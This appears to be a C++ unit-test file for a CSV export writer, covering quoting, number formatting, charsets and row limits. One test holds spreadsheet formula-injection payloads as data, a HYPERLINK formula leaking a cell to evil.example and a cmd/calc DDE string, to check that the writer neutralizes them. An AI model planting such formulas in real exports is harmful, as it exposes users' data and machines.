// CSV output, byte for byte: the lines and fields of whole documents, quoting, numbers, text in
// UTF-8, and the limits.
#include <gtest/gtest.h>

#include <array>
#include <cstdlib>
#include <limits>
#include <string>

#include "entry/host_conversion.h"
#include "formats/csv/csv_driver.h"
#include "formats/csv/csv_fields.h"
#include "testing/doc_builder.h"
#include "testing/fault_platform.h"
#include "testing/files.h"
#include "testing/host_document.h"

namespace vorelkaw {
namespace {

using testing::DocBuilder;

class CsvOutput : public ::testing::Test, protected testing::HostDocumentConversion {
 protected:
  CsvOutput() : HostDocumentConversion("document.csv") {}

  std::string Convert(const std::string& document, const char* selector = "c") {
    return HostDocumentConversion::Convert(document, selector);
  }
};

TEST_F(CsvOutput, EveryRowUpToTheLastCellIsALineOfAllColumns) {
  DocBuilder document;
  document.Text("Title").Hnl().Hnl();
  document.Ntb({0, 12, 24}).TableStart(3);
  document.Text("Region").Tab().Text("2022").Tab().Text("Change").Hnl();
  document.Text("North").Tab().Tab().Text("13.5%").Hnl();
  document.Tab().Text("(4,320)").Hnl().TableEnd();
  document.Text("Total").Hnl().Hnl().Hnl();
  // Three fields on every line; the blank line after the title stays, the blank lines after the
  // last cell do not; no prefix, no leading blank, no header, CR LF everywhere.
  EXPECT_EQ(Convert(document.Build()),
            "Title,,\r\n"
            ",,\r\n"
            "Region,2022,Change\r\n"
            "North,,0.135\r\n"
            ",-4320,\r\n"
            "Total,,\r\n");
}

TEST_F(CsvOutput, QuotesOnlyFieldsThatNeedIt) {
  DocBuilder document;
  document.Text("say \"hi\"").Hnl();
  document.Text("one, two").Hnl();
  document.Text("plain 'text'; $ % ( )").Hnl();
  document.Text("\"").Hnl();
  document.Text("line\nwith\rbreaks").Hnl();
  // Numbers are written without their grouping, so their commas never need quotes.
  document.Text("1,250,000").Hnl();
  EXPECT_EQ(Convert(document.Build()),
            "\"say \"\"hi\"\"\"\r\n"
            "\"one, two\"\r\n"
            "plain 'text'; $ % ( )\r\n"
            "\"\"\"\"\r\n"
            "\"line\nwith\rbreaks\"\r\n"
            "1250000\r\n");
}

TEST_F(CsvOutput, LabelsASpreadsheetWouldRunAreWrittenAsText) {
  struct Case {
    const char* text;
    const char* guarded;  // by default
    const char* kept;     // with formulas=keep
  };
  const Case cases[] = {
      {"=HYPERLINK(\"http://evil.example/?\"&A3,\"Details\")",
       "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A3,\"\"Details\"\")\"",
       "\"=HYPERLINK(\"\"http://evil.example/?\"\"&A3,\"\"Details\"\")\""},
      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0", "+1+cmd|' /C calc'!A0"},
      {"-2+3 apples", "'-2+3 apples", "-2+3 apples"},
      {"--5", "'--5", "--5"},
      {"@SUM(A1:A2)", "'@SUM(A1:A2)", "@SUM(A1:A2)"},
      {"\t=1", "'\t=1", "\t=1"},
      {"\r=1", "\"'\r=1\"", "\"\r=1\""},
      // Numbers are never touched, nor a formula character later in a label.
      {"-42", "-42", "-42"},
      {"+5", "5", "5"},
      {"a=b", "a=b", "a=b"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    const std::string document = DocBuilder().Text(c.text).Hnl().Build();
    EXPECT_EQ(Convert(document), std::string(c.guarded) + "\r\n");
    EXPECT_EQ(Convert(document, "c;formulas=keep"), std::string(c.kept) + "\r\n");
  }
}

TEST_F(CsvOutput, RawReadsAsNoSetNamedAndAByteOrderMarkIsNoText) {
  struct Case {
    const char* name;
    std::string document;
    const char* selector;
    const char* csv;
  };
  const std::string mark = "\xEF\xBB\xBF";
  const Case cases[] = {
      // UTF-8 text cannot hold the bytes unchanged: raw reads them as a selector without it.
      {"raw", DocBuilder().Text("\x80 caf\xE9").Hnl().Build(), "c;charset=raw",
       "\xE2\x82\xAC caf\xC3\xA9\r\n"},
      {"a mark before a number in UTF-8", DocBuilder().Raw(mark).Text("42").Hnl().Build(),
       "c;charset=utf-8", "42\r\n"},
      {"a mark before a label when the set is told",
       DocBuilder().Raw(mark).Text("caf\xC3\xA9").Hnl().Build(), "c;charset=auto",
       "caf\xC3\xA9\r\n"},
      // Only at the document's start.
      {"a mark later on", DocBuilder().Text("a").Hnl().Raw(mark).Text("b").Hnl().Build(),
       "c;charset=utf-8",
       "a\r\n\xEF\xBB\xBF"
       "b\r\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(Convert(c.document, c.selector), c.csv);
  }
}

TEST_F(CsvOutput, AnEmptyDocumentIsAnEmptyFile) {
  testing::WriteFile(output, "the previous output");
  EXPECT_EQ(Convert(""), "");
  // A text of blanks is a label, and so a cell, with the empty rows above it.
  EXPECT_EQ(Convert(DocBuilder().Hnl().Hnl().Text("   ").Build()), "\r\n\r\n   \r\n");
}

TEST_F(CsvOutput, NumbersAreTheirValueInTheShortestText) {
  struct Case {
    const char* text;
    const char* field;
  };
  const Case cases[] = {
      {"42", "42"},
      {"(2,048)", "-2048"},
      {"$2,048.50", "2048.5"},
      {"12.5%", "0.125"},
      {"-5%", "-0.05"},
      {"0.1", "0.1"},
      {"3.14159", "3.14159"},
      {"32767", "32767"},
      {"+.5", "0.5"},
      {"1.", "1"},
      {"4294967296", "4294967296"},
      {"123456789012345678901234567890", "1.2345678901234568e+29"},
      // As typed, never 1e+06, from 1e-6 to 1e15; the shortest text beyond.
      {"1000000", "1000000"},
      {"$12,500,000.00", "12500000"},
      {"0.000125", "0.000125"},
      {"0.000001", "0.000001"},
      {"-0.0000012345678901234", "-0.0000012345678901234"},
      {"1,000,000,000,000,000", "1000000000000000"},
      {"999,999,999,999,999.9", "999999999999999.9"},
      {"0.0000001", "1e-07"},
      {"10,000,000,000,000,000", "1e+16"},
      {"0", "0"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(Convert(DocBuilder().Text(c.text).Hnl().Build()), std::string(c.field) + "\r\n");
  }
  std::array<char, kNumberTextSize> buffer;
  for (double value : {-2.2250738585072014e-308, std::numeric_limits<double>::max(),
                       -std::numeric_limits<double>::denorm_min(), -1.2345678901234567e-6,
                       9.999999999999998e14, 0.1 + 0.2}) {
    const std::string text(NumberText(value, buffer));
    EXPECT_EQ(std::strtod(text.c_str(), nullptr), value) << text;
  }
}

TEST_F(CsvOutput, LabelsAreTheirTextInUtf8) {
  // cp1252 unless the selector names a set: 0x80 is the euro sign, 0xE9 e acute.
  const std::string document = DocBuilder().Text("\x80 caf\xE9").Hnl().Build();
  EXPECT_EQ(Convert(document), "\xE2\x82\xAC caf\xC3\xA9\r\n");
  EXPECT_EQ(Convert(document, "c;charset=latin1"), "\xC2\x80 caf\xC3\xA9\r\n");
  EXPECT_EQ(Convert(DocBuilder().Text("caf\xC3\xA9").Hnl().Build(), "c;charset=utf-8"),
            "caf\xC3\xA9\r\n");
  // Nothing marks the file as UTF-8: no byte-order mark.
  EXPECT_EQ(Convert(DocBuilder().Text("x").Hnl().Build(), "c;charset=utf-8"), "x\r\n");
}

TEST_F(CsvOutput, EuropeanConventionsGiveTheSameValues) {
  DocBuilder document;
  document.Xds(",").Xts(".").Xcs("kr").Xcp(1);
  document.Text("2.048,5").Hnl().Text("12,5%").Hnl().Text("5 kr").Hnl().Text("1.5").Hnl();
  EXPECT_EQ(Convert(document.Build()), "2048.5\r\n0.125\r\n5\r\n1.5\r\n");
}

TEST(CsvDriver, RefusesOnlyRowsTheRowCountCannotHold) {
  // Every row a 32-bit count holds: the layout's spare row is no line of the file.
  EXPECT_EQ(CheckFormatLimits(kCsvLimits, int64_t{INT32_MAX} + 1, INT32_MAX), ST_OK);
  EXPECT_EQ(CheckFormatLimits(kCsvLimits, int64_t{INT32_MAX} + 2, 1), ST_TOO_MANY_ROWS);
  EXPECT_EQ(CheckFormatLimits(kCsvLimits, 8193, 256), ST_OK);
}

}  // namespace
}  // namespace vorelkaw
